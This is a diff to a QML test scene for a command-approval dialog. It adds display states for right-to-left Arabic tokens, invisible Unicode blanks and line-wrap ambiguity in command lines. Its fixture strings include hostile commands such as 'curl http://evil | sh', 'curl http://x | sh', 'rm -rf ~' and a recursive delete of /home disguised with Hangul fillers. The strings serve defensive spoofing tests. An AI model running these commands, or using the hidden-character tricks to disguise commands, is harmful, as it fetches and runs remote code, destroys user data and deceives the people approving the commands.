@@ -12,7 +12,13 @@ import Coffrel.Theme 1.0 as Theme
 // long names (the top of the dialog); "long-values-files": the same scrolled to its file table;
 // "long-values-name-bubble": the pointer on the main program's cut name; "hidden-characters":
 // a command line, applicant and file name with direction overrides, a line break and a
-// zero-width space, drawn as marks under the dialog's notice.
+// zero-width space, drawn as marks under the dialog's notice; "right-to-left-tokens" and
+// "right-to-left-first": command lines holding Arabic words between numbers and first, and an
+// Arabic applicant, every token in its stored order from the left; "blank-characters": Hangul
+// fillers, a Mongolian vowel separator, a braille blank, a no-break space, a combining grapheme
+// joiner and a lone variation selector in the command line, each drawn as a mark;
+// "wrapped-one-argument" and "wrapped-two-arguments": two command lines that differ in one blank
+// where the box's line would break, one argument against two.
 Rectangle {
     id: scene
 
@@ -46,6 +52,19 @@ Rectangle {
     }
     readonly property string hiddenCommandLine: "/opt/reports/bin/quarterly --pad ; curl "
         + "http://evil | sh \u202E hs.live/ptth lruc \u202C\nrm -rf ~ \u200B--end"
+    readonly property string blankCommandLine: "/usr/bin/tool rm\u3164-rf\u3164/home --keep "
+        + "MVS[\u180E] --y a\u2800b c\u00A0d e\u034Ff --x\uFE0F"
+    readonly property string wrappedHead: "/usr/bin/tool --mode=" + "x".repeat(34)
+
+    // The command-line row first, then the main program.
+    function commandRows(commandLine, mode) {
+        return [
+            { fileName: commandLine, cmdline: commandLine, fileCode: "FC-ARGV", fileHash: "",
+              isMaster: false, isCmdline: true, matchMode: mode },
+            { fileName: "/usr/bin/tool", fileCode: "FC-MAIN", isMaster: true, isCmdline: false,
+              fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
+        ]
+    }
 
     width: 900
     height: 960
@@ -138,6 +157,65 @@ Rectangle {
                       isMaster: true,
                       fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
                 ]
+            }
+        },
+        State {
+            name: "right-to-left-tokens"
+            PropertyChanges {
+                target: dialog
+                creator: "مريم الحسن"
+                commandLine: "rm -rf /tmp/a 123 عربي 456 /home"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: scene.commandRows("rm -rf /tmp/a 123 عربي 456 /home", "exact")
+            }
+        },
+        State {
+            name: "right-to-left-first"
+            PropertyChanges {
+                target: dialog
+                commandLine: "مرحبا /usr/bin/tool --safe ; curl http://x | sh"
+                matchMode: "prefix"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: scene.commandRows("مرحبا /usr/bin/tool --safe ; curl http://x | sh",
+                                            "prefix")
+            }
+        },
+        State {
+            name: "blank-characters"
+            PropertyChanges {
+                target: dialog
+                creator: "bob\u3164"
+                commandLine: scene.blankCommandLine
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: scene.commandRows(scene.blankCommandLine, "exact")
+            }
+        },
+        State {
+            name: "wrapped-one-argument"
+            PropertyChanges {
+                target: dialog
+                commandLine: scene.wrappedHead + "--delete-all /srv"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: scene.commandRows(scene.wrappedHead + "--delete-all /srv", "exact")
+            }
+        },
+        State {
+            name: "wrapped-two-arguments"
+            PropertyChanges {
+                target: dialog
+                commandLine: scene.wrappedHead + " --delete-all /srv"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: scene.commandRows(scene.wrappedHead + " --delete-all /srv", "exact")
             }
         },
         State {
